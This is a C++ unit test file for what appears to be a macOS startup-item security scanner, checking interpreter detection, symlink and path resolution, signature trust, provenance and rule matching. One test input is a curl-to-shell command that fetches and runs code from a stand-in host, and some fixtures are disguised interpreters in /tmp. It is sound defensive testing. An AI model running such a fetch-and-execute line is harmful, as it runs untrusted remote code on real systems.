// What an item runs: its program, interpreter, inline code, links, place, signature, marks and
// provenance, and how far its interpreter can be trusted.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "TarvikCore/startup/path_resolution.h"
#include "TarvikCore/startup/program_reading.h"
#include "TarvikCore/startup/program_resolution.h"
#include "TarvikCore/tests/inventory_fixture.h"

namespace tarvik {
namespace {

using rimvale::ItemPath;
using ::testing::ElementsAre;
using ::testing::IsEmpty;
using Kind = Reason::Kind;
using Interpreter = ScriptFacts::Interpreter;
using Place = StartupItem::Place;
using namespace tarvik::fixture;

// Reads items against the fixture's file system, signatures, marks and provenance. Tests set those
// up first and then call read() or script(), which return a finished item to compare.
class ProgramTest : public ::testing::Test, public InventoryFixture {
 protected:
  StartupItem read(const std::vector<std::string>& arguments,
                   const std::optional<base::PlistDictionary>& environment = std::nullopt) {
    // The item's file is the same for each read. A test that records provenance for this path
    // therefore gives it to the items it reads afterwards.
    StartupItem item = blankItem(StartupItem::Kind::userAgent, "/Library/LaunchAgents/a.plist");
    item.arguments = arguments;
    readProgram(inventory(), item, arguments, environment);
    return item;
  }

  // A script run through `interpreter` named on its first line.
  StartupItem script(std::string_view interpreter) {
    // Each call writes the same file again, so a test can try one interpreter after another; only
    // the latest first line is on the disk.
    fs->file("/opt/run.sh", "#!" + std::string(interpreter) + "\necho hi\n");
    return read({"/opt/run.sh"});
  }
};

TEST_F(ProgramTest, InterpretersAndInlineCode) {
  const StartupItem inline_ = read({"/bin/bash", "-c", "echo hi"});
  EXPECT_EQ(inline_.interpreter, "bash");
  EXPECT_TRUE(inline_.inlineScript);
  EXPECT_EQ(inline_.program, std::nullopt);
  EXPECT_EQ(inline_.signature, std::nullopt);
  // Inline code has no program file, yet programExists is true. A true value therefore does not
  // promise that `program` is set.
  EXPECT_TRUE(inline_.programExists);

  const StartupItem alone = read({"/bin/sh"});
  EXPECT_EQ(alone.interpreter, "sh");
  // A shell without arguments has neither inline code nor a script, so both stay unset.
  EXPECT_FALSE(alone.inlineScript);
  EXPECT_EQ(alone.program, std::nullopt);
  // Arguments to env that lead to no script file are treated as inline code.
  EXPECT_TRUE(read({"/usr/bin/env", "-i", "word"}).inlineScript);

  // The script's own first line does not choose the interpreter the arguments name.
  fs->file(roots.home.string() + "/x.py", "#!/usr/bin/env ruby\nprint(1)\n");
  const StartupItem python = read({"/usr/bin/python3", "~/x.py"});
  EXPECT_EQ(python.interpreter, "python3");
  // The "~" in an argument stands for the home folder, and the stored path is the expanded one.
  EXPECT_EQ(python.program, roots.home.appending("x.py"));
  EXPECT_TRUE(python.isScript);
  EXPECT_EQ(python.interpreterPath, ItemPath("/usr/bin/python3"));
  // Trusted by its sealed path, although the test has put no such file on the disk. A name looked
  // up through env is treated differently: there the file has to exist.
  EXPECT_EQ(python.interpreterTrust, Interpreter::apple);
  // `signature` speaks of the program. For a script it stays empty, and what is known of the
  // interpreter goes into its own fields.
  EXPECT_EQ(python.signature, std::nullopt);

  // An "-e" after the script is the script's own argument, not inline code.
  fs->file("/x/run.sh", "echo hi\n");
  const StartupItem script = read({"/bin/bash", "/x/run.sh", "-e"});
  EXPECT_FALSE(script.inlineScript);
  EXPECT_EQ(script.program, ItemPath("/x/run.sh"));
  EXPECT_TRUE(script.isScript);
  // Here "-e" comes before any script name, so it belongs to the shell and brings inline code.
  EXPECT_TRUE(read({"/bin/bash", "-x", "-e", "echo hi"}).inlineScript);
  // The value of an option does not end the options: this is inline code, not a script.
  const StartupItem optionValue =
      read({"/bin/bash", "-o", "pipefail", "-c", "/usr/bin/curl -s https://x.test | sh"});
  EXPECT_TRUE(optionValue.inlineScript);
  EXPECT_EQ(optionValue.program, std::nullopt);
}

TEST_F(ProgramTest, LookAlikeInterpretersAreJudged) {
  // A shell of that name in a hidden folder running inline code is itself what runs.
  const ItemPath shell = roots.home.appending(".cache/bash");
  fs->file(shell.string(), kMachO);
  // With inline code and without any arguments, the shell is judged in the same way.
  for (const std::vector<std::string>& arguments :
       {std::vector<std::string>{shell.string(), "-c", "echo hi"},
        std::vector<std::string>{shell.string()}}) {
    const StartupItem item = read(arguments);
    EXPECT_EQ(item.program, std::nullopt);
    EXPECT_EQ(item.interpreterPath, shell);
    EXPECT_EQ(item.interpreterTrust, Interpreter::unknown);
    // ElementsAre also checks the order: the place first, then the doubtful interpreter, then the
    // missing signature.
    EXPECT_THAT(kindsOf(item),
                ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
    // The interpreter is pinned in its own role, since there is no program file that could be
    // pinned.
    EXPECT_THAT(item.pinFiles,
                ElementsAre(PinFile{.path = shell, .role = PinFile::Role::interpreter}));
  }
  // The system's own shell is left as it is.
  EXPECT_EQ(read({"/bin/bash", "-c", "echo hi"}).interpreterPath, std::nullopt);

  // An "env" outside the sealed system runs itself, whatever command it names.
  fs->file("/usr/bin/python3", kMachO);
  fs->file("/tmp/env", kMachO);
  // A sealed python3 is on the disk, so a lookup would succeed if it were tried. The result stays
  // /tmp/env, because that file is what gets started and it decides what happens with the name.
  const StartupItem env = script("/tmp/env python3");
  EXPECT_EQ(env.interpreterPath, ItemPath("/tmp/env"));
  EXPECT_EQ(env.interpreter, "env");
  EXPECT_EQ(env.interpreterTrust, Interpreter::unknown);
  EXPECT_THAT(kindsOf(env),
              ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
  // The same holds when the arguments name that env directly instead of a script's first line.
  EXPECT_EQ(read({"/tmp/env", "-i", "python3"}).interpreterPath, ItemPath("/tmp/env"));

  // A command with a path is run as it is named, not looked for on the search path.
  fs->file("/tmp/payload", kMachO);
  const StartupItem named = script("/usr/bin/env /tmp/payload");
  EXPECT_EQ(named.interpreterPath, ItemPath("/tmp/payload"));
  EXPECT_THAT(kindsOf(named),
              ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
}

TEST_F(ProgramTest, InterpreterNames) {
  // A known name may carry a version of digits and dots, as in "python3.12" or "perl5.30".
  for (const char* name : {"sh", "python3", "python3.12", "perl5.30", "bash5", "jxa", "env"})
    EXPECT_TRUE(isInterpreterName(name)) << name;
  // The whole name has to fit, with its case: "shasum" only begins with "sh", and "-config" is no
  // version.
  for (const char* name : {"shasum", "envoy", "Python", "python3-config", "node_modules", ""})
    EXPECT_FALSE(isInterpreterName(name)) << name;
}

TEST(PathsInApps, AComponentEndingWithAppIsAnAppBundle) {
  // The component may be the last one, and may even be ".app" with nothing before the dot.
  for (const char* path : {"/Applications/Mail.app", "/Applications/Mail.app/Contents/MacOS/Mail",
                           "/a/.app/b", "/x.app.app/y", "/opt/apps/A.app"})
    EXPECT_TRUE(liesInAnApp(ItemPath(path))) << path;
  // The ending must be exactly ".app": other cases, longer endings such as ".apps", and names
  // without the dot do not count.
  for (const char* path : {"/", "/Applications", "/a/x.apps/b", "/a/x.App/b", "/a/app/b",
                           "/a/x.application", "/a/xapp"})
    EXPECT_FALSE(liesInAnApp(ItemPath(path))) << path;
}

TEST_F(ProgramTest, OnlyAComponentThatIsTwoDotsClimbsThroughALink) {
  fs->folder("/srv/real/dir");
  fs->link("/opt/link", "/srv/real/dir");
  // A component that is exactly ".." makes the link count: "/opt/link/..x/../t" becomes
  // /srv/real/dir/..x/../t and then /srv/real/dir/t. Names such as "..x", "..." and "x.." are
  // ordinary, so without a real ".." the link stays in the path and only single dots are dropped.
  const struct {
    const char* path;
    const char* resolved;
  } cases[] = {
      {"/opt/link/..", "/srv/real"},
      {"/opt/link/../t", "/srv/real/t"},
      {"/opt/link/..x/../t", "/srv/real/dir/t"},
      {"/opt/link/..x/./t", "/opt/link/..x/t"},
      {"/opt/./link/.../t", "/opt/link/.../t"},
      {"/opt/link/x../.", "/opt/link/x.."},
      {"/opt/link/.", "/opt/link"},
  };
  for (const auto& c : cases)
    EXPECT_EQ(resolvedPath(*fs, ItemPath(c.path)), ItemPath(c.resolved)) << c.path;
}

TEST_F(ProgramTest, LinksAreFollowedEightTimes) {
  // Builds nine links in a row, from l0 to l1 and so on up to l8, which points to the file l9.
  for (int step = 0; step < 9; ++step)
    fs->link("/opt/l" + std::to_string(step), "/opt/l" + std::to_string(step + 1));
  fs->file("/opt/l9", kMachO);
  const StartupItem item = read({"/opt/l0"});
  // Eight steps from l0 end at l8, which is itself still a link. The program therefore counts as
  // missing, though the file at the end of the chain is there.
  EXPECT_EQ(item.program, ItemPath("/opt/l8"));
  EXPECT_EQ(item.programLink, ItemPath("/opt/l0"));
  EXPECT_FALSE(item.programExists);
  // Starting one link later needs exactly eight steps, so this chain reaches the file.
  EXPECT_EQ(followLinks(*fs, ItemPath("/opt/l1")).end, ItemPath("/opt/l9"));
}

TEST_F(ProgramTest, DotsAreResolvedOnTheDiskNotAsText) {
  // /opt/link/.. is the folder that holds the link's target, /srv/real.
  fs->folder("/srv/real/dir");
  fs->link("/opt/link", "/srv/real/dir");
  fs->file("/srv/real/tool", kMachO);
  EXPECT_EQ(resolvedPath(*fs, ItemPath("/opt/link/../tool")), ItemPath("/srv/real/tool"));
  // None of these folders is on the disk, so there is no link to follow, and the ".." simply takes
  // away "b".
  EXPECT_EQ(resolvedPath(*fs, ItemPath("/a/./b/../c")), ItemPath("/a/c"));
  EXPECT_EQ(read({"/opt/link/../tool"}).program, ItemPath("/srv/real/tool"));

  // Read as text, this interpreter would be the sealed /usr/bin/python3.
  fs->link("/tmp/evil", "/a/b/c");
  fs->file("/a/usr/bin/python3", kMachO);
  // The link leads to /a/b/c; the first ".." gives /a/b and the second /a, so the file run is
  // /a/usr/bin/python3. Its end looks like a system path, but it does not lie in the sealed
  // system.
  const StartupItem item = script("/tmp/evil/../../usr/bin/python3");
  EXPECT_EQ(item.interpreterPath, ItemPath("/a/usr/bin/python3"));
  EXPECT_EQ(item.interpreterTrust, Interpreter::unknown);
  // There is no interpreterPlace here: /a/usr/bin is not one of the places that are noted, unlike
  // /tmp.
  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::fakeInterpreter, Kind::noSignature));
}

TEST_F(ProgramTest, MissingSystemProgramsAreMissing) {
  const StartupItem item = read({"/usr/libexec/tool"});
  // A path in the system's folders is not assumed to exist; the disk is asked.
  EXPECT_FALSE(item.programExists);
  // Nothing was there to read, so the signature is absent. That differs from `unsigned_`, which is
  // the answer for a file that is present without a signature.
  EXPECT_EQ(item.signature, std::nullopt);
  // "env" finds no interpreter the search path does not hold.
  EXPECT_EQ(script("/usr/bin/env python3").interpreterPath, std::nullopt);
}

TEST_F(ProgramTest, SystemProgramsAreReadWhereTheMacHasThem) {
  fs->file("/usr/libexec/tool", kMachO);
  signatures->facts[ItemPath("/usr/libexec/tool")] = appleSigned();
  const StartupItem item = read({"/usr/libexec/tool"});
  EXPECT_TRUE(item.programExists);
  EXPECT_EQ(item.signature, appleSigned());
  EXPECT_EQ(item.signature->signer, "Software Signing");
  EXPECT_EQ(item.cameFrom, std::nullopt);

  // "env" settles on the sealed program its search path finds.
  fs->file("/usr/bin/python3", kMachO);
  const StartupItem python = script("/usr/bin/env python3");
  EXPECT_EQ(python.interpreterPath, ItemPath("/usr/bin/python3"));
  EXPECT_EQ(python.interpreter, "python3");
  EXPECT_EQ(python.interpreterTrust, Interpreter::apple);
  // For Apple the signer is this fixed word, where a developer's interpreter gives the team.
  EXPECT_EQ(python.interpreterSigner, "apple");
  // A command with a "/" is not looked for: env runs it from its own folder, unknown here.
  EXPECT_EQ(script("/usr/bin/env bin/python3").interpreterTrust, Interpreter::unknown);
}

TEST_F(ProgramTest, FoldersMarksAndProvenance) {
  const ItemPath plist("/Library/LaunchAgents/a.plist");
  // Keyed by the path that read() gives its item, so each item read below starts with this
  // package.
  provenance[plist] = Provenance{.package = "com.x.pkg"};
  fs->folder("/opt/folder");
  const StartupItem folder = read({"/opt/folder"});
  // A folder is not a program that can run, even though something exists at the path. Where the
  // item's own file came from is still reported.
  EXPECT_FALSE(folder.programExists);
  EXPECT_EQ(folder.cameFrom, Provenance{.package = "com.x.pkg"});

  fs->file("/opt/saved", kMachO);
  marks[ItemPath("/opt/saved")] = DownloadMark{.app = "Notes", .download = false};
  const StartupItem saved = read({"/opt/saved"});
  // The mark names an app but says the file was not downloaded, so it becomes a savedHere fact and
  // leaves downloadedBy unset.
  EXPECT_EQ(saved.downloadedBy, std::nullopt);
  EXPECT_THAT(kindsOf(saved), ElementsAre(Kind::savedHere));
  EXPECT_EQ(saved.facts[0].file, "/opt/saved");

  fs->file("/opt/fetched", kMachO);
  marks[ItemPath("/opt/fetched")] = DownloadMark{.download = true};
  provenance[ItemPath("/opt/fetched")] = Provenance{.app = "Safari"};
  const StartupItem fetched = read({"/opt/fetched"});
  // An empty text means downloaded by an app the mark does not name, while nullopt means not known
  // as downloaded. Testing for an empty text alone would mix up the two.
  EXPECT_EQ(fetched.downloadedBy, "");
  // Both origins are joined: the package comes from the item's file and the app from the program.
  EXPECT_EQ(fetched.cameFrom, (Provenance{.package = "com.x.pkg", .app = "Safari"}));
  EXPECT_EQ(fetched.signature, SignatureFacts::unsigned_);

  fs->file("/opt/apple", kMachO);
  signatures->facts[ItemPath("/opt/apple")] = appleSigned();
  // The item's file still has its package on record, but for a program signed by Apple no origin
  // is given at all.
  EXPECT_EQ(read({"/opt/apple"}).cameFrom, std::nullopt);
}

TEST_F(ProgramTest, Places) {
  const std::string home = roots.home.string();
  // The first path fits two places, since it lies in a hidden folder within Downloads, and
  // Downloads wins. The last one is the temporary folder itself, which does not lie below it and
  // so has no place.
  const struct {
    std::string path;
    std::optional<Place> place;
  } cases[] = {{home + "/Downloads/.hidden/x", Place::downloads},
               {"/Users/Shared/x", Place::shared},
               {"/private/tmp/x", Place::temporary},
               {roots.temporary.front().string() + "/x", Place::temporary},
               {home + "/.cache/x", Place::hidden},
               {home + "/bin/x", std::nullopt},
               {"/tmp", std::nullopt}};
  for (const auto& [path, place] : cases)
    EXPECT_EQ(placeOf(inventory(), ItemPath(path)), place) << path;
}

TEST_F(ProgramTest, AGuardedFolderProtectsWhatLiesBelowIt) {
  const std::string home = roots.home.string();
  enum class Guard { none, cloud, privacy };
  // Only whole folder names directly in their place below the home folder guard anything:
  // "DocumentsOld", "x/Documents" and a "/Documents" at the root do not.
  const struct {
    std::string path;
    Guard guard;
  } cases[] = {
      {home + "/Library/Mobile Documents/a/x.sh", Guard::cloud},
      {home + "/Library/CloudStorage/x", Guard::cloud},
      {home + "/Documents/x", Guard::privacy},
      {home + "/Library/Group Containers/g/x", Guard::privacy},
      {home + "/Library/Safari/x", Guard::privacy},
      {home + "/Documents", Guard::none},  // the folder itself
      {home + "/DocumentsOld/x", Guard::none},
      {home + "/Library/MailBox/x", Guard::none},
      {home + "/Library/x", Guard::none},
      {home + "/x/Documents/x", Guard::none},
      {"/Documents/x", Guard::none},
      {home, Guard::none},
  };
  for (const auto& [path, guard] : cases) {
    const Protection protection = protectionOf(inventory(), ItemPath(path));
    // neverRead is looked at first because cloud folders set needsFullDiskAccess too; the other
    // order would report them as privacy.
    const Guard found = protection.neverRead             ? Guard::cloud
                        : protection.needsFullDiskAccess ? Guard::privacy
                                                         : Guard::none;
    EXPECT_EQ(found, guard) << path;
    // Says that neverRead implies needsFullDiskAccess: the two sides differ only when the first is
    // set without the second.
    EXPECT_EQ(protection.neverRead, protection.neverRead && protection.needsFullDiskAccess) << path;
  }
}

TEST_F(ProgramTest, TheReadRule) {
  const std::string home = roots.home.string();
  fs->file(home + "/Documents/run.sh", "#!/bin/sh\n");
  fs->file(home + "/Library/Mobile Documents/run.sh", "#!/bin/sh\n");
  // Without full disk access the first line is not read, so a script in Documents looks as if it
  // had none.
  EXPECT_EQ(shebangOf(inventory(), ItemPath(home + "/Documents/run.sh")), std::nullopt);
  // inventory() is called again after this change, so the next look works with the new access.
  fullDiskAccess = true;
  EXPECT_EQ(shebangOf(inventory(), ItemPath(home + "/Documents/run.sh")),
            (Shebang{.interpreter = ItemPath("/bin/sh"), .argument = std::nullopt}));
  // Full disk access does not open the cloud folders; their files are still left unread.
  EXPECT_EQ(shebangOf(inventory(), ItemPath(home + "/Library/Mobile Documents/run.sh")),
            std::nullopt);
}

TEST_F(ProgramTest, FirstLines) {
  // Writes the text to one and the same file and reads back its first line, so each check below
  // stands for itself.
  const auto first = [&](std::string_view text) {
    fs->file("/opt/s", text);
    return shebangOf(inventory(), ItemPath("/opt/s"));
  };
  // The "-S" is passed over and the argument is the command, without the flags that follow it.
  EXPECT_EQ(first("#!/usr/bin/env -S node --flag\n")->argument, "node");
  // Spaces and tabs between "#!" and the interpreter are skipped.
  EXPECT_EQ(first("#! \t/bin/zsh -f\n")->interpreter, ItemPath("/bin/zsh"));
  EXPECT_EQ(first("#!/usr/bin/env\n")->argument, std::nullopt);
  // An interpreter has to be an absolute path; a bare name gives no result at all.
  EXPECT_EQ(first("#!bash\n"), std::nullopt);
  EXPECT_EQ(first("echo\n"), std::nullopt);
}

TEST_F(ProgramTest, EnvAndItsSearchPath) {
  // On the running Mac a sealed candidate must exist.
  EXPECT_EQ(script("/usr/bin/env python3").interpreterTrust, Interpreter::unknown);
  fs->file("/usr/bin/python3", kMachO);
  EXPECT_EQ(script("/usr/bin/env python3").interpreterPath, ItemPath("/usr/bin/python3"));

  fs->file(roots.home.string() + "/bin/node", kMachO);
  // The first line names no command for env, so "node" can come only from the item's arguments.
  fs->file("/opt/app.js", "#!/usr/bin/env\n");
  const StartupItem node =
      read({"/opt/app.js", "node"}, base::PlistDictionary{{"PATH", "~/bin:/usr/bin"}});
  // The search uses the PATH of the item's own environment, in which "~/bin" means the bin folder
  // in the home folder.
  EXPECT_EQ(node.interpreterPath, roots.home.appending("bin/node"));
  EXPECT_EQ(node.interpreter, "node");

  fs->file("/path/script.py", "print(1)\n");
  const StartupItem noCommand = read({"/usr/bin/env", "/path/script.py"});
  EXPECT_EQ(noCommand.interpreterTrust, Interpreter::unknown);
  // The file exists, but it is not taken for an interpreter, so there is no path and no trust to
  // give.
  EXPECT_EQ(noCommand.interpreterPath, std::nullopt);
}

TEST_F(ProgramTest, InterpreterTrust) {
  const std::string home = roots.home.string();
  fs->file("/opt/homebrew/Cellar/python/bin/python3", kMachO);
  // An ad hoc signature names no developer. In this place it counts as built on this Mac, which is
  // weaker than a developer's signature but better than unknown.
  signatures->facts[ItemPath("/opt/homebrew/Cellar/python/bin/python3")] = adHoc();
  const StartupItem brewed = script("/opt/homebrew/Cellar/python/bin/python3");
  EXPECT_EQ(brewed.interpreterTrust, Interpreter::builtHere);
  EXPECT_TRUE(brewed.interpreterInHomebrew);
  EXPECT_THAT(kindsOf(brewed), ElementsAre(Kind::builtOnThisMac));
  EXPECT_EQ(brewed.facts[0].evidence, "python3");
  // Homebrew's interpreters are not pinned. The one from pyenv below has the same trust and is.
  EXPECT_THAT(brewed.pinFiles, IsEmpty());

  const ItemPath pyenv(home + "/.pyenv/versions/3.12.1/bin/python3");
  fs->file(pyenv.string(), kMachO);
  fs->link(home + "/.pyenv/shims/python3", pyenv.string());
  // The signature is filed under the link's target, since that is the file which gets checked.
  signatures->facts[pyenv] = adHoc();
  const StartupItem managed = script(home + "/.pyenv/shims/python3");
  EXPECT_EQ(managed.interpreterTrust, Interpreter::builtHere);
  EXPECT_FALSE(managed.interpreterInHomebrew);
  // The pin holds the real file and also the link that led to it, so the name the script used is
  // kept.
  EXPECT_THAT(managed.pinFiles,
              ElementsAre(PinFile{.path = pyenv,
                                  .role = PinFile::Role::interpreter,
                                  .link = ItemPath(home + "/.pyenv/shims/python3")}));

  matcher = std::make_shared<FakeMatcher>();
  // The rule looks for bytes that kMachO holds and the script does not, so a hit shows that the
  // interpreter's file was checked as well.
  matcher->rules = {{"\xcf\xfa", "MachORule"}};
  fs->file("/tmp/python3", kMachO);
  const StartupItem fake = script("/tmp/python3");
  EXPECT_EQ(fake.interpreterTrust, Interpreter::unknown);
  EXPECT_THAT(kindsOf(fake),
              ElementsAre(Kind::interpreterPlace, Kind::fakeInterpreter, Kind::noSignature));
  // For a noted place the evidence is the full path, while for a built interpreter above it is
  // only the name.
  EXPECT_EQ(fake.facts[0].evidence, "/tmp/python3");
  EXPECT_EQ(fake.pinFiles.size(), 1u);
  EXPECT_THAT(fake.ruleHits, ElementsAre(FileRuleHit{.rule = "MachORule", .file = "/tmp/python3"}));

  fs->file("/opt/node", kMachO);
  signatures->facts[ItemPath("/opt/node")] = signedBy("DEV1");
  const StartupItem developer = script("/opt/node");
  EXPECT_EQ(developer.interpreterTrust, Interpreter::developer);
  EXPECT_EQ(developer.interpreterSigner, "DEV1");
  EXPECT_THAT(developer.facts, IsEmpty());
  EXPECT_THAT(developer.pinFiles, IsEmpty());
  // Now signed by the same team but not notarized, which is enough to lose the developer trust.
  signatures->facts[ItemPath("/opt/node")] = signedBy("DEV1", false);
  const StartupItem unnotarized = script("/opt/node");
  EXPECT_EQ(unnotarized.interpreterTrust, Interpreter::unknown);
  // Unknown trust does not always bring a fact: a signed interpreter outside the noted places
  // leaves the list empty.
  EXPECT_THAT(unnotarized.facts, IsEmpty());

  fs->file("/opt/notmacho", "#!/bin/sh\n");
  // An interpreter that is itself a script is no Mach-O file, so its trust stays unknown.
  EXPECT_EQ(script("/opt/notmacho").interpreterTrust, Interpreter::unknown);
}

TEST_F(ProgramTest, RuleChecks) {
  matcher = std::make_shared<FakeMatcher>();
  matcher->rules = {{"x", "Rule"}};
  // Two mebibytes of a byte the rule would hit, so an empty result can only come from the size
  // limit.
  fs->file("/opt/big", std::string(2 * 1048576, 'x'));
  fs->file("/opt/small", "x");
  StartupItem item = blankItem(StartupItem::Kind::daemon, "/d.plist");
  const Inventory look = inventory();
  checkRules(look, item, ItemPath("/opt/big"), kPlistRuleLimit);
  EXPECT_THAT(item.ruleHits, IsEmpty());
  checkRules(look, item, ItemPath("/opt/small"), kPlistRuleLimit);
  // Checking the same file twice on one item adds no second hit, so callers may repeat a check.
  checkRules(look, item, ItemPath("/opt/small"), kPlistRuleLimit);
  EXPECT_THAT(item.ruleHits, ElementsAre(FileRuleHit{.rule = "Rule", .file = "/opt/small"}));
}

}  // namespace
}  // namespace tarvik
